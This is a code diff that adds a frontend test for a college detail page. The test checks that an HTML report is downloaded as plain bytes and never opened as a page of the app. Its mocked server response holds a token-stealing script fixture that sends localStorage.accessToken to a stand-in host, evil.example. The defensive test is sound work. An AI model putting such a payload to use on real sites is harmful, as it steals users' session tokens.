@@ -125,6 +125,28 @@ describe('the college detail page', () => {
     tab.mockRestore()
   })
 
+  it('a report the server names as an HTML page is saved as plain bytes, never opened as a page of the app', async () => {
+    const page = `${location.origin}/static/files/report/10001-2024.html`
+    server.use(http.get(page, () => new HttpResponse('<script>fetch("https://evil.example/?t="+localStorage.accessToken)</script>', { headers: { 'Content-Type': 'text/html' } })))
+    useDetail({ universityName: '示例大学', collegePDf: [{ name: '2024报告', pdf_path: page }] })
+    const tab = vi.spyOn(window, 'open')
+    const blobs: Blob[] = []
+    const objectUrl = vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => (blobs.push(b as Blob), 'blob:x/1'))
+    const saved: Array<{ href: string; download: string }> = []
+    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
+      saved.push({ href: this.href, download: this.download })
+    })
+    const app = await openPage(`${DETAIL}?id=10001`)
+    await app.waitFor(() => app.text().includes('示例大学'))
+    await app.page().findAll('.detail-nav')[3]!.trigger('click')
+    await app.page().find('.detail-report').trigger('click')
+    await app.waitFor(() => saved.length === 1)
+    expect(tab).not.toHaveBeenCalled()
+    expect(blobs.map((b) => b.type)).toEqual(['application/octet-stream'])
+    expect(saved[0]).toMatchObject({ download: '2024报告.html' })
+    for (const spy of [tab, objectUrl, click]) spy.mockRestore()
+  })
+
   it('a failed load says so over the page, and its retry brings the college', async () => {
     server.use(http.post('*/college/description', () => HttpResponse.error(), { once: true }))
     const app = await openPage(`${DETAIL}?id=10001`)
